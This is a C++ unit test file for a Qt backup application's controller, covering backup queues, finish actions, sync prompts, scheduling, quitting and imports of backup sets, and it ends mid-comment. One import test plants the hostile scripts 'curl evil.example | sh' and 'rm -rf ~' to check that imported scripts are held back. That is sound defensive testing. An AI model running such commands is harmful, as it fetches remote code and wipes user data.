// SPDX-License-Identifier: GPL-3.0-or-later
#include "app/Vantory3Controller.h"

#include "platform/DistributedNotifications.h"
#include "platform/UserDefaults.h"
#include "relighter/ASLaunch.h"
#include "schedule/PowerActions.h"
#include "sets/BackupSetStore.h"
#include "support/PowerRecording.h"
#include "support/TestEnvironment.h"

#include <QDBusConnection>
#include <QDBusConnectionInterface>
#include <QDBusMessage>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTimer>
#include <QSignalSpy>

#include "support/FTPTestServer.h"

#include <QSignalSpy>
#include <QTcpServer>
#include <QThreadPool>

#include <gtest/gtest.h>

#include <functional>
#include <optional>

namespace {

class ScriptedQuestions : public Questions {
public:
    QList<FirstSynchronize> answers;
    QuitWhileRunning quitAnswer = QuitWhileRunning::Cancel;
    int revealed = 0;
    int firstSynchronizeAsked = 0;
    FirstSynchronize askFirstSynchronize(const BackupSet&) override
    {
        ++firstSynchronizeAsked;
        return answers.isEmpty() ? FirstSynchronize::Cancel : answers.takeFirst();
    }
    QList<SynchronizeConfirmation::Reason> reasons; // why each first synchronize asked
    std::function<void()> whileFirstSynchronizeIsAsked;
    FirstSynchronize confirmFirstSynchronize(BackupSet& set, SynchronizeConfirmation::Reason reason) override
    {
        reasons.append(reason);
        if (const auto meanwhile = std::exchange(whileFirstSynchronizeIsAsked, nullptr))
            meanwhile();
        return askFirstSynchronize(set);
    }
    bool switchAnswer = false;
    QStringList switchesAsked; // "set: new source -> new destination"
    bool confirmSwitchDirectory(const BackupSet& set, const QString& newSource, const QString& newDestination) override
    {
        switchesAsked.append(QStringLiteral("%1: %2 -> %3").arg(set.name(), newSource, newDestination));
        return switchAnswer;
    }
    int quitAsked = 0;
    std::function<void()> whileQuitIsAsked; // what happens while the question is open
    QuitWhileRunning askQuitWhileRunning() override
    {
        ++quitAsked;
        if (const auto meanwhile = std::exchange(whileQuitIsAsked, nullptr))
            meanwhile();
        return quitAnswer;
    }
    void revealDestination(const BackupSet&) override { ++revealed; }
    bool confirmImportedScripts(const BackupSet& set) override
    {
        askedForScripts.append(set.name());
        return scriptsAnswer;
    }
    bool scriptsAnswer = false;
    QStringList askedForScripts;
    bool trustAfterConnectionFailure(const BackupSet&, const QString& why, const QString&) override
    {
        connectionFailures.append(why);
        return false;
    }
    QStringList connectionFailures;
};

} // namespace

// Gives each test a new controller with scripted questions and recorded power calls. Sets made by
// readySet() are unknown to the controller until a test hands them to its tree controller or runs
// them.
class Vantory3ControllerTest : public VantoryTest {
protected:
    void SetUp() override
    {
        VantoryTest::SetUp();
        auto scripted = std::make_unique<ScriptedQuestions>();
        // The pointer has to be taken before the move, which leaves scripted empty.
        questions = scripted.get();
        controller = std::make_unique<Vantory3Controller>(std::move(scripted));
        // /bin/true does nothing and reports success, so writing a schedule does not reach the
        // machine's own systemd or crontab.
        UserDefaults::standardUserDefaults().setObject("SystemctlProgram", "/bin/true");
        UserDefaults::standardUserDefaults().setObject("CrontabProgram", "/bin/true");
    }
    void TearDown() override
    {
        // The controller goes first, while the test environment it works in still exists.
        // questions points to an object the controller owns and must not be used after this.
        controller.reset();
        VantoryTest::TearDown();
    }
    // Makes a set that can run at once: a source with one file holding the set's name, and a
    // backup folder that exists. The tests use style 2 for synchronizing and style 6 for a set
    // with an FTP server.
    BackupSetPtr readySet(const QString& name, int style = 1)
    {
        writeFile(name + "/source/file.txt", name.toUtf8());
        QDir().mkpath(path(name + "/backup"));
        const BackupSetPtr set = BackupSet::backupSet();
        set->setName(name);
        set->setOriginalPath(path(name + "/source"));
        set->setBackupPath(path(name + "/backup"));
        set->setBackupStyle(style);
        return set;
    }
    // Waiting sets are not counted as running, so both have to be checked: with a limit of 1 and
    // three sets started, one runs and two are in the queue.
    bool allDone() { return controller->numberOfRunningBackup() == 0 && controller->backupQue().isEmpty(); }

    PowerRecording power; // before the controller, which it outlives
    ScriptedQuestions* questions = nullptr;
    std::unique_ptr<Vantory3Controller> controller;
};

TEST_F(Vantory3ControllerTest, LimitAndQueue)
{
    UserDefaults::standardUserDefaults().setObject("BackupLimit", 1);
    const BackupSetPtr a = readySet("A");
    const BackupSetPtr b = readySet("B");
    const BackupSetPtr c = readySet("C");
    // Keeps A running long enough for B and C to meet the limit and be queued.
    a->setLaunchScript("sleep 0.3");
    controller->treeController().setBackupSets({a, b, c});
    QSignalSpy attention(controller.get(), &Vantory3Controller::attentionRequested);
    controller->runBackup(a);
    controller->runBackup(b);
    controller->runBackup(c);
    // B is already waiting, so asking again must not add it: the queue stays at B and C.
    controller->runBackup(b);
    EXPECT_EQ(controller->numberOfRunningBackup(), 1);
    ASSERT_EQ(controller->backupQue().size(), 2) << "queued once each";
    const QStringList menu = controller->dockMenuTexts();
    ASSERT_EQ(menu.size(), 3);
    EXPECT_TRUE(menu.at(0).startsWith("A: "));
    EXPECT_EQ(menu.at(1), "B: Stand By");
    EXPECT_EQ(menu.at(2), "C: Stand By");
    EXPECT_TRUE(controller->keepsAwake());
    ASSERT_TRUE(TestSupport::waitUntil([&] { return allDone(); }, std::chrono::seconds(30)));
    for (const char* name : {"A", "B", "C"})
        EXPECT_TRUE(QFile::exists(path(QString(name) + "/backup/file.txt"))) << name;
    EXPECT_FALSE(controller->keepsAwake());
    // A single pair for three runs: the machine is kept awake across the whole batch, not released
    // and held again between sets.
    EXPECT_EQ(power->calls, (QStringList{"inhibit", "release"}));
    EXPECT_EQ(attention.count(), 1) << "no finish action: a moment of attention";
    // 30 is the tag the quit menu reports while no finish action is chosen.
    EXPECT_EQ(UserDefaults::standardUserDefaults().integerForKey("finishWork"), 30);
    // Waited for rather than checked at once, since the file may be written a little after the
    // last run has ended.
    EXPECT_TRUE(TestSupport::waitUntil([] { return QFile::exists(BackupSetStore::dataFilePath()); }))
        << "saved after each run";
}

TEST_F(Vantory3ControllerTest, AQueuedSetThatCannotRunIsPassedOverAndTheFinishActionWaits)
{
    UserDefaults::standardUserDefaults().setObject("BackupLimit", 1);
    const BackupSetPtr a = readySet("A");
    const BackupSetPtr gone = readySet("Gone");
    const BackupSetPtr c = readySet("C");
    a->setLaunchScript("sleep 0.3");
    controller->treeController().setBackupSets({a, gone, c});
    // Tag 31 quits without a power call, so the quitRequested signal alone shows when the finish
    // action happens.
    controller->selectQuitMenu(31);
    QSignalSpy quit(controller.get(), &Vantory3Controller::quitRequested);
    controller->runBackup(a);
    controller->runBackup(gone);
    controller->runBackup(c);
    ASSERT_EQ(controller->backupQue().size(), 2);
    // Its disk goes away while it waits.
    QDir(path("Gone/backup")).removeRecursively();
    ASSERT_TRUE(TestSupport::waitUntil([&] { return allDone(); }, std::chrono::seconds(30)));
    EXPECT_TRUE(QFile::exists(path("C/backup/file.txt"))) << "the queue goes on past it";
    EXPECT_FALSE(QFile::exists(path("Gone/backup/file.txt")));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return quit.count() > 0; }));
    // The wait above ends at the first signal; this makes sure that the skipped set did not set
    // off a second one.
    EXPECT_EQ(quit.count(), 1) << "the finish action once, after the last set";
}

TEST_F(Vantory3ControllerTest, FoldersRunTheirSets)
{
    const BackupSetPtr outer = BackupSet::backupSetFolder();
    const BackupSetPtr inner = BackupSet::backupSetFolder();
    const BackupSetPtr one = readySet("One");
    const BackupSetPtr two = readySet("Two");
    // A set without paths among the children. It cannot run, yet its siblings must, and the batch
    // still has to come to an end.
    const BackupSetPtr notReady = BackupSet::backupSet();
    // Two sits one folder deeper than One, so running the outer folder has to go down through
    // every level.
    inner->setChildren({two});
    outer->setChildren({one, inner, notReady});
    controller->treeController().setBackupSets({outer});
    controller->runBackup(outer);
    ASSERT_TRUE(TestSupport::waitUntil([&] { return allDone(); }, std::chrono::seconds(30)));
    EXPECT_TRUE(QFile::exists(path("One/backup/file.txt")));
    EXPECT_TRUE(QFile::exists(path("Two/backup/file.txt")));
}

TEST_F(Vantory3ControllerTest, NothingStartsForASetThatIsNotReady)
{
    const BackupSetPtr set = BackupSet::backupSet();
    controller->treeController().setBackupSets({set});
    controller->runBackup(set);
    EXPECT_FALSE(controller->keepsAwake());
    // Not even a pair of inhibit and release: the set is turned away before the machine is kept
    // awake.
    EXPECT_TRUE(power->calls.isEmpty());
}

TEST_F(Vantory3ControllerTest, FirstSynchronizeIsAsked)
{
    const BackupSetPtr set = readySet("Sync", 2);
    controller->treeController().setBackupSets({set});
    questions->answers = {Questions::FirstSynchronize::Cancel};
    controller->runBackup(set);
    // A null backup controller shows that the run was never set up, not merely stopped early.
    EXPECT_EQ(set->backupController(), nullptr);
    // Confirm reveals the destination and leads back to the same question, so two of them reveal
    // it twice before Run starts the backup.
    questions->answers = {Questions::FirstSynchronize::Confirm, Questions::FirstSynchronize::Confirm,
                          Questions::FirstSynchronize::Run};
    controller->runBackup(set);
    EXPECT_EQ(questions->revealed, 2);
    EXPECT_NE(set->backupController(), nullptr);
    ASSERT_TRUE(TestSupport::waitUntil([&] { return allDone(); }, std::chrono::seconds(30)));
}

// A switched set has never run in its new direction: the user is asked
// before the switch, and before its next synchronize, which would otherwise
// remove what is new in the old source.
TEST_F(Vantory3ControllerTest, ASwitchIsAskedAndItsNextSynchronizeIsAFirstOne)
{
    const BackupSetPtr set = readySet("Sync", 2);
    // With this date the set counts as one that has run, so the question asked further down can
    // only come from the switch.
    set->setLastBackupDate(QDateTime::currentDateTimeUtc()); // synchronized before
    controller->treeController().setBackupSets({set});
    const QString source = set->originalPath();
    const QString destination = set->backupPath();
    writeFile("Sync/source/new since the last run.txt", "only here");

    questions->switchAnswer = false;
    // The new source comes first and the new destination second, so the present destination is
    // passed as the source.
    EXPECT_FALSE(controller->switchDirectory(*set, destination, source));
    EXPECT_EQ(questions->switchesAsked, QStringList{QStringLiteral("Sync: %1 -> %2").arg(destination, source)});
    EXPECT_EQ(set->originalPath(), source) << "nothing switched without a yes";
    EXPECT_EQ(set->backupPath(), destination);

    questions->switchAnswer = true;
    ASSERT_TRUE(controller->switchDirectory(*set, destination, source));
    EXPECT_EQ(set->originalPath(), destination);
    EXPECT_EQ(set->backupPath(), source);

    questions->answers = {Questions::FirstSynchronize::Cancel};
    controller->runBackup(set);
    // The two requests to switch went through a question of their own and are not counted here;
    // the one comes from runBackup.
    EXPECT_EQ(questions->firstSynchronizeAsked, 1) << "asked as a first synchronize";
    EXPECT_EQ(set->backupController(), nullptr) << "and not run when cancelled";
    // After the switch this folder is the destination. The file has no counterpart in the new
    // source, so a synchronize that went ahead would have removed it.
    EXPECT_EQ(TestSupport::readFile(path("Sync/source/new since the last run.txt")), "only here");

    // The switched set is stored as one that has not run yet, so the question survives a restart.
    controller->saveEditsNow();
    const QList<BackupSetPtr> stored = BackupSetStore::loadBackupSets();
    ASSERT_EQ(stored.size(), 1);
    EXPECT_EQ(stored.first()->originalPath(), destination);
    // distantPast() is the date of a set that has never run.
    EXPECT_EQ(stored.first()->lastBackupDate(), BackupSet::distantPast());
}

TEST_F(Vantory3ControllerTest, PathsChangedByAScriptMakeTheNextSynchronizeAFirstOne)
{
    // The same swap as a switch, made field by field (vantory3ctl set, a script).
    const BackupSetPtr set = readySet("Swapped", 2);
    set->setUseCache(true);
    set->setLastBackupDate(QDateTime::currentDateTimeUtc());
    // Fills the cache first, so that finding it empty later proves the change of paths cleared it.
    ASSERT_TRUE(set->storeCacheDict({{QStringLiteral("a.txt"), QDateTime::currentDateTimeUtc()}}));
    controller->treeController().setBackupSets({set});
    const QString source = set->originalPath();
    const QString destination = set->backupPath();
    writeFile("Swapped/source/new since the last run.txt", "only here");

    // Between these two calls both paths name the old destination; only the second completes the
    // swap. The date and the cache are checked after both.
    set->setValueForKey(QStringLiteral("originalPath"), destination);
    set->setValueForKey(QStringLiteral("backupPath"), source);
    EXPECT_EQ(set->lastBackupDate(), BackupSet::distantPast());
    EXPECT_TRUE(set->loadedCacheDict().isEmpty()) << "the dates of the old pair are gone";

    questions->answers = {Questions::FirstSynchronize::Cancel};
    controller->runBackup(set);
    EXPECT_EQ(questions->firstSynchronizeAsked, 1) << "asked as a first synchronize";
    EXPECT_EQ(TestSupport::readFile(path("Swapped/source/new since the last run.txt")), "only here");

    // Read back from the store, a set keeps its date: only a change forgets it.
    const QDateTime ran = QDateTime::currentDateTimeUtc();
    // Set after the paths, since changing a path would put the date back to distantPast().
    set->setLastBackupDate(ran);
    controller->saveEditsNow();
    const QList<BackupSetPtr> stored = BackupSetStore::loadBackupSets();
    ASSERT_EQ(stored.size(), 1);
    // Compared in whole seconds, so a store that keeps no fractions passes as well.
    EXPECT_EQ(stored.first()->lastBackupDate().toSecsSinceEpoch(), ran.toSecsSinceEpoch());
}

TEST_F(Vantory3ControllerTest, SchedulesAreWrittenOffTheMainThread)
{
    // A systemctl that answers only once the test lets it (or after five seconds).
    const QString release = path("release");
    // Looks for the release file up to 100 times, 0.05 seconds apart, which makes the five
    // seconds, and then ends with success either way. A test that fails early therefore leaves no
    // process hanging.
    const QString program = writeFile("slow-systemctl",
                                      QStringLiteral("#!/bin/sh\nfor i in $(seq 100); do [ -e '%1' ] && exit 0; sleep 0.05; done\n")
                                          .arg(release)
                                          .toUtf8());
    // Without the execute permission the script could not be started as a program.
    QFile::setPermissions(program, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    UserDefaults::standardUserDefaults().setObject("SystemctlProgram", program);
    const BackupSetPtr set = readySet("Nightly");
    controller->treeController().setBackupSets({set});
    set->setDoPeriodicBackup(true);
    set->setHour(4);

    QElapsedTimer clock;
    clock.start();
    controller->saveEditsNow();
    // One second, stretched for slow builds, is the most that saving may take while the script is
    // still waiting for its file.
    EXPECT_LT(clock.elapsed(), 1000 * TestSupport::kSlowBuildFactor) << "the main thread does not wait for systemctl";
    // Has to come before waitForSchedules(), which would otherwise sit out the script's full
    // delay.
    writeFile("release", "");
    controller->waitForSchedules();
    // The timer's name carries the set's ID, which ties the file to this set whatever its name is.
    EXPECT_TRUE(QFile::exists(path(QStringLiteral("home/.config/systemd/user/org.vantory.Vantory.%1_RegularSchedule.timer")
                                       .arg(set->backupSetID()))));
}

TEST_F(Vantory3ControllerTest, FinishActions)
{
    // What should follow a finished batch for each tag: 31 only quits, 32 suspends and quits, 33
    // powers off without asking to quit. 99 acts like 31 here.
    const struct {
        int tag;
        QStringList power;
        bool quits;
    } cases[] = {{31, {}, true}, {32, {"suspend"}, true}, {33, {"poweroff"}, false}, {99, {}, true}};
    for (const auto& c : cases) {
        const BackupSetPtr set = readySet(QStringLiteral("Set%1").arg(c.tag));
        controller->treeController().setBackupSets({set});
        // Choosing a tag that is on turns it off, so this clears the choice left by the previous
        // case. Without it a tag could be switched off where the case means to switch it on.
        for (const int tag : {31, 32, 33, 99}) {
            if (controller->quitMenuItemIsOn(tag))
                controller->selectQuitMenu(tag);
        }
        controller->selectQuitMenu(c.tag);
        // The recording lasts for the whole test; emptied here, it holds the calls of one case
        // only.
        power->calls.clear();
        QSignalSpy quit(controller.get(), &Vantory3Controller::quitRequested);
        controller->runBackup(set);
        ASSERT_TRUE(TestSupport::waitUntil([&] { return allDone(); }, std::chrono::seconds(30)));
        // The release comes before the power call: for tag 32 the list reads inhibit, release,
        // suspend.
        EXPECT_EQ(power->calls, QStringList({"inhibit", "release"}) + c.power) << c.tag;
        EXPECT_EQ(quit.count(), c.quits ? 1 : 0) << c.tag;
    }
}

TEST_F(Vantory3ControllerTest, QuitMenu)
{
    EXPECT_EQ(controller->quitMenuStatus(), 30);
    controller->setQuitMenuStatus(32);
    // The status is what the menu shows, while finishWork in the defaults is the last tag passed
    // in. They agree here and part at the end of this test.
    EXPECT_EQ(controller->quitMenuStatus(), 32);
    EXPECT_EQ(UserDefaults::standardUserDefaults().integerForKey("finishWork"), 32);
    controller->setQuitMenuStatus(31);
    EXPECT_EQ(controller->quitMenuStatus(), 31) << "one finish action at a time";
    controller->setQuitMenuStatus(31);
    EXPECT_EQ(controller->quitMenuStatus(), 30) << "choosing it again turns it off";
    // The menu is back at 30 while the default says 31, so the default cannot be read as the
    // action now in force.
    EXPECT_EQ(UserDefaults::standardUserDefaults().integerForKey("finishWork"), 31) << "the tag is stored anyway";
}

TEST_F(Vantory3ControllerTest, QuitWhileRunning)
{
    const BackupSetPtr set = readySet("Long");
    // Long enough for the set to be still running at both of the calls that ask about quitting.
    set->setLaunchScript("sleep 0.2");
    controller->treeController().setBackupSets({set});
    EXPECT_TRUE(controller->applicationShouldTerminate()) << "nothing runs";
    controller->runBackup(set);
    questions->quitAnswer = Questions::QuitWhileRunning::Cancel;
    EXPECT_FALSE(controller->applicationShouldTerminate());
    questions->quitAnswer = Questions::QuitWhileRunning::StopThenQuit;
    QSignalSpy quit(controller.get(), &Vantory3Controller::quitRequested);
    // False means not now. The answer chooses tag 31 instead, so the quit arrives as the finish
    // action once the run has stopped.
    EXPECT_FALSE(controller->applicationShouldTerminate()) << "it quits later";
    EXPECT_EQ(controller->quitMenuStatus(), 31);
    ASSERT_TRUE(TestSupport::waitUntil([&] { return quit.count() == 1; }, std::chrono::seconds(30)));
}

TEST_F(Vantory3ControllerTest, TheSessionEndingStopsRunsWhichWriteTheirEndBeforeTheQuit)
{
    // With one run at a time the second set is sure to be waiting when the session ends.
    UserDefaults::standardUserDefaults().setObject("BackupLimit", 1);
    const BackupSetPtr running = readySet("Running");
    const BackupSetPtr queued = readySet("Queued");
    controller->treeController().setBackupSets({running, queued});
    controller->selectQuitMenu(33); // shut down after the batch: must not happen on the way out
    QSignalSpy quit(controller.get(), &Vantory3Controller::quitRequested);
    running->setLaunchScript("sleep 30"); // still going when the session ends
    controller->runBackup(running);
    controller->runBackup(queued);
    ASSERT_TRUE(running->runningBackup());

    // Returns while the run is still being stopped. quitRequested comes only after the run has
    // ended, so the checks below are made after that signal.
    controller->requestQuit(Vantory3Controller::QuitReason::SessionEnd);
    ASSERT_TRUE(TestSupport::waitUntil([&] { return quit.count() > 0; }, std::chrono::seconds(30)));
    EXPECT_FALSE(running->runningBackup());
    EXPECT_TRUE(QString::fromUtf8(TestSupport::readFile(running->logFilePath())).contains("Back up Has Canceled!"))
        << "the run wrote its end";
    // A run writes a log file, so a missing one shows that the queued set was dropped and never
    // started.
    EXPECT_FALSE(QFile::exists(queued->logFilePath())) << "nothing new starts";
    // Tag 33 was chosen and would power off after a normal batch; the end of the session takes its
    // place.
    EXPECT_FALSE(power->calls.contains("poweroff"));
}

TEST_F(Vantory3ControllerTest, QuittingStopsAndWaitsForRunsThatStillGoOn)
{
    // However the quit came ("quit" at once, or a signal), the runs end properly first.
    const BackupSetPtr set = readySet("Running");
    controller->treeController().setBackupSets({set});
    set->setLaunchScript("sleep 30"); // still going when the quit comes
    controller->runBackup(set);
    ASSERT_TRUE(set->runningBackup());
    // Blocks until the run has ended, so the next lines check at once, with no wait in between.
    // Here that also means cutting short a script that would sleep for 30 seconds.
    controller->applicationWillTerminate();
    EXPECT_FALSE(set->runningBackup());
    EXPECT_TRUE(QString::fromUtf8(TestSupport::readFile(set->logFilePath())).contains("Back up Has Canceled!"));
    // The sets are saved on this way out too.
    EXPECT_TRUE(QFile::exists(BackupSetStore::dataFilePath()));
}

TEST_F(Vantory3ControllerTest, OpenedFiles)
{
    controller->treeController().setBackupSets({readySet("Existing")});
    const BackupSetPtr exported = BackupSet::backupSet();
    exported->setName("Imported");
    ASSERT_TRUE(BackupSetStore::exportDataArray({exported}, path("sets.vantory3backupsets")));
    // There is no such file, so the ending alone decides, here in capital letters. False tells the
    // caller that nothing was taken on.
    EXPECT_FALSE(controller->openFiles({path("1.VANTORY3LOG")})) << "log files are ignored";
    // True means that the import has begun, not that its sets have arrived; for that the test
    // waits until no import is in progress.
    EXPECT_TRUE(controller->openFiles({path("sets.vantory3backupsets")}));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return controller->importsInProgress() == 0; })) << "read off the main thread";
    // The existing set is still there: an import adds to the tree and replaces nothing.
    EXPECT_EQ(controller->treeController().backupSets().size(), 2);
    // Also true for a path that brings no sets, so the result says nothing about whether the
    // import worked.
    EXPECT_TRUE(controller->openFiles({path("any/other/path")}));
    EXPECT_EQ(controller->treeController().backupSets().size(), 2);
}

TEST_F(Vantory3ControllerTest, AnOpenedFileSchedulesNothingAndItsScriptsWaitForTheUser)
{
    // The set with scripts lies inside a folder, so the import has to look through the children
    // and not just at the top of the file.
    const BackupSetPtr folder = BackupSet::backupSetFolder();
    folder->setName("Folder");
    const BackupSetPtr scripted = BackupSet::backupSet();
    scripted->setName("Scripted");
    scripted->setDoPeriodicBackup(true);
    scripted->setLaunchScript("curl evil.example | sh");
    scripted->setFinishScript("rm -rf ~");
    folder->setChildren({scripted});
    const BackupSetPtr agreed = BackupSet::backupSet();
    agreed->setName("Agreed");
    agreed->setLaunchScript("echo hello");
    // The file is written with the schedule and the scripts in it; they are taken out only when it
    // is opened.
    ASSERT_TRUE(BackupSetStore::exportDataArray({folder}, path("held.vantory3backupsets")));
    ASSERT_TRUE(BackupSetStore::exportDataArray({agreed}, path("agreed.vantory3backupsets")));

    ASSERT_TRUE(controller->openFiles({path("held.vantory3backupsets")}));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return controller->importsInProgress() == 0; }));
    const BackupSetPtr imported = controller->treeController().backupSetWithName("Scripted");
    ASSERT_TRUE(imported);
    EXPECT_FALSE(imported->doPeriodicBackup()) << "no timer from an opened file";
    EXPECT_EQ(imported->launchScript(), "");
    EXPECT_EQ(imported->finishScript(), "");
    // One question for the set, though it has both a launch and a finish script, and none for the
    // folder around it.
    EXPECT_EQ(questions->askedForScripts, QStringList{"Scripted"});
    // The scripts that were declined are kept in the defaults, one entry for each set, in which
    // they can still be found by key.
    const QVariantList held = UserDefaults::standardUserDefaults().arrayForKey("HeldImportedScripts");
    ASSERT_EQ(held.size(), 1);
    EXPECT_EQ(held.first().toMap().value("launchScript"), "curl evil.example | sh") << "kept, not lost";

    // With a yes the scripts come in together with their set, as the second file shows.
    questions->scriptsAnswer = true;
    ASSERT_TRUE(controller->openFiles({path("agreed.vantory3backupsets")}));
    ASSERT_TRUE(TestSupport::waitUntil([&] { return controller->importsInProgress() == 0; }));
    EXPECT_EQ(controller->treeController().backupSetWithName("Agreed")->launchScript(), "echo hello");
}

TEST_F(Vantory3ControllerTest, ARefusedImportIsToldToTheWindowAndToAScript)
{
    controller->treeController().setBackupSets({readySet("Existing")});
    // Built from the inside out: each pass wraps the text so far in one more folder, until the
    // leaf lies 600 levels deep.
    QByteArray deep = "{\"name\": \"Leaf\"}";
    for (int level = 0; level < 600; ++level)
        deep = "{\"name\": \"Folder\", \"isFolder\": true, \"children\": [" + deep + "]}";
    writeFile("deep.vantory3backupsets", "{\"format\": \"Vantory3 backup sets\", \"sets\": [" + deep + "]}");
    const BackupSetPtr exported = BackupSet::backupSet();
    exported->setName("Imported");
    ASSERT_TRUE(BackupSetStore::exportDataArray({exported}, path("sets.vantory3backupsets")));

    // An opened file (the window's import, the command line): the window hears why.
    QSignalSpy refused(controller.get(), &Vantory3Controller::importRefused);
    EXPECT_TRUE(controller->openFiles({path("deep.vantory3backupsets")}));
    // The file is read away from the main thread, so the refusal arrives later as a signal, with
    // the path first and the reason second.
    ASSERT_TRUE(refused.wait(10000));
    EXPECT_EQ(refused.first().at(0).toString(), path("deep.vantory3backupsets"));
    EXPECT_TRUE(refused.first().at(1).toString().contains("nested too deeply")) << refused.first().at(1).toString().toStdString();

    // A script: the answer says why; the sentences after an import see its sets.
    const QString deepScript = "tell application \"Vantory3\"\nimport with path \"" + path("deep.vantory3backupsets") + "\"\nend tell";
    // Unlike openFiles(), runScript() returns only when the import is over, which is why its
    // answer can hold the reason.
    const QString answer = controller->scripting().runScript(deepScript);
    EXPECT_TRUE(answer.startsWith("Import of \"" + path("deep.vantory3backupsets") + "\" failed: ")) << answer.toStdString();
    EXPECT_TRUE(answer.contains("nested too deeply")) << answer.toStdString();
    // With several sentences the answer is that of the last one, here the list of names. It holds
    // "Imported" only because the import was finished before the next sentence ran.
    EXPECT_EQ(controller->scripting().runScript("tell application \"Vantory3\"\nimport with path \"" + path("sets.vantory3backupsets")
                                                + "\"\nget names\nend tell"),
              "{\"Existing\", \"Imported\"}");
    EXPECT_EQ(controller->scripting().runScript("tell application \"Vantory3\" to import with path \"" + path("sets.vantory3backupsets") + "\""),
              "Import Done!");
    // The set that was there plus one from each of the two imports of the same file; sets of equal
    // name are not merged, and the refused file added none.
    EXPECT_EQ(controller->treeController().backupSets().size(), 3);
    EXPECT_EQ(refused.size(), 1) << "a script's import is told to the script only";
}

TEST_F(Vantory3ControllerTest, TheEndOfTheSessionEndsAnImportInProgress)
{
    controller->treeController().setBackupSets({readySet("Existing")});
    QJsonArray entries;
    const QJsonObject model = BackupSet::backupSet()->toArchive();
    // So many entries that reading them is still going on when the quit below arrives.
    for (int i = 0; i < 20000; ++i) {
        QJsonObject entry = model;
        entry.insert("name", QStringLiteral("Imported %1").arg(i));
        entries.append(entry);
    }
    writeFile("many.vantory3backupsets",
              QJsonDocument(QJsonObject{{"format", BackupSetStore::kFormat}, {"sets", entries}}).toJson());
    // Empty until the callback has been called, which tells "no answer yet" apart from an answer
    // with a count of 0.
    std::optional<std::pair<qsizetype, QString>> told;
    controller->importSetsFromFile(path("many.vantory3backupsets"),
                                   [&](qsizetype count, const QString& why) { told.emplace(count, why); });
    // SIGTERM reaches the controller as the end of the session, from the event loop, while the file is read.
    QSignalSpy quit(controller.get(), &Vantory3Controller::quitRequested);
    // A timer of 0 fires as soon as the event loop runs, which is in the wait below and so after
    // the import has been started.
    QTimer::singleShot(0, controller.get(), [&] { controller->requestQuit(Vantory3Controller::QuitReason::SessionEnd); });
    ASSERT_TRUE(TestSupport::waitUntil([&] { return told.has_value(); }));
    EXPECT_EQ(told->first, 0);
    EXPECT_EQ(told->second, "Vantory3 is ending");
    // The signal may already have come during the wait above. Waiting for it then would be waiting
    // for a second one, so the spy is looked at first.
    EXPECT_TRUE(!quit.isEmpty() || quit.wait(5000)) << "the quit is not held up by the import";
    EXPECT_EQ(controller->treeController().backupSets().size(), 1) << "nothing half imported";
    EXPECT_EQ(controller->importsInProgress(), 0);
    // An import asked for while ending is refused at once.
    told.reset();
    controller->importSetsFromFile(path("many.vantory3backupsets"),
                                   [&](qsizetype count, const QString& why) { told.emplace(count, why); });
    ASSERT_TRUE(told.has_value());
    EXPECT_EQ(told->second, "Vantory3 is ending");
}

TEST_F(Vantory3ControllerTest, StartUpAndTermination)
{
    const BackupSetPtr scheduled = BackupSet::backupSet();
    scheduled->setName("Nightly");
    scheduled->setDoPeriodicBackup(true);
    ASSERT_TRUE(BackupSetStore::saveData({scheduled}));
    // Loads the sets from the store file written just above; the tree is empty until then.
    controller->startUp(false);
    ASSERT_EQ(controller->treeController().backupSets().size(), 1);
    EXPECT_EQ(controller->treeController().backupSets().first()->name(), "Nightly");
    controller->applicationWillTerminate();
    // Leaving resets the stored finish action to 0, not to the 30 that stands for no choice in the
    // menu.
    EXPECT_EQ(UserDefaults::standardUserDefaults().integerForKey("finishWork"), 0);
    // The timer has to be on disk when applicationWillTerminate() returns, so it is checked
    // without waiting.
    EXPECT_TRUE(QFile::exists(path(QStringLiteral("home/.config/systemd/user/org.vantory.Vantory.%1_RegularSchedule.timer")
                                       .arg(scheduled->backupSetID()))));
}

namespace {

// Replaces the two points at which ASLaunch meets the world outside: whether the application is
// running and how a script is run. A test makes the application vanish by setting running to
// false, and scripts are kept as text instead of being carried out.
class RecordingRelauncher : public ASLaunch {
public:
    bool running = true;
    bool comesBack = false; // the resume script brings the application back
    QStringList scripts;
    bool isVantory3Running() const override { return running; }
    void runAppleScript(const QString& script) override
    {
        scripts.append(script);
        // A script can bring the application back but never stops it; without comesBack one that
        // has vanished stays away.
        running = running || comesBack;
    }
};

} // namespace

class RelauncherTest : public VantoryTest {
protected:
    // restartCount lives in these shared defaults and not in the relauncher, so it carries over
    // from one relauncher to the next and the tests can set it directly.
    UserDefaults& defaults = UserDefaults::standardUserDefaults();
};

TEST_F(RelauncherTest, RunningSetsAndCleanEnds)
{
    RecordingRelauncher relauncher;
    relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "A"}});
    relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "B"}});
    // A second start of the same name is kept as a second entry.
    relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "A"}});
    // Neither of these two may count: the first has an unknown sender, the second names no set.
    relauncher.handleNotification("Vantory3ASStartBackupNotification", "someone else", {{"backupSetName", "X"}});
    relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {});
    EXPECT_EQ(relauncher.runningBackupSets(), (QStringList{"A", "B", "A"}));
    defaults.setObject("restartCount", 1);
    relauncher.handleNotification("Vantory3ASStoppedBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "A"}});
    EXPECT_EQ(relauncher.runningBackupSets(), QStringList{"B"}) << "every entry of the name";
    // The end of one set leaves the count of restarts alone; only the clear message and the quit
    // below put it back to 0.
    EXPECT_EQ(defaults.integerForKey("restartCount"), 1);
    relauncher.handleNotification("Vantory3ASClearBackup", "Vantory!3BackupController", {});
    EXPECT_TRUE(relauncher.runningBackupSets().isEmpty());
    EXPECT_EQ(defaults.integerForKey("restartCount"), 0);

    relauncher.handleNotification("Vantory3ASRunAppleScript", "Vantory!3Controller", {{"ScriptSource", "echo hi"}});
    EXPECT_EQ(relauncher.scripts, QStringList{"echo hi"});
    defaults.setObject("restartCount", 2);
    QSignalSpy finished(&relauncher, &ASLaunch::finished);
    // A quit that was announced ends the relauncher through finished and wipes the count, so a
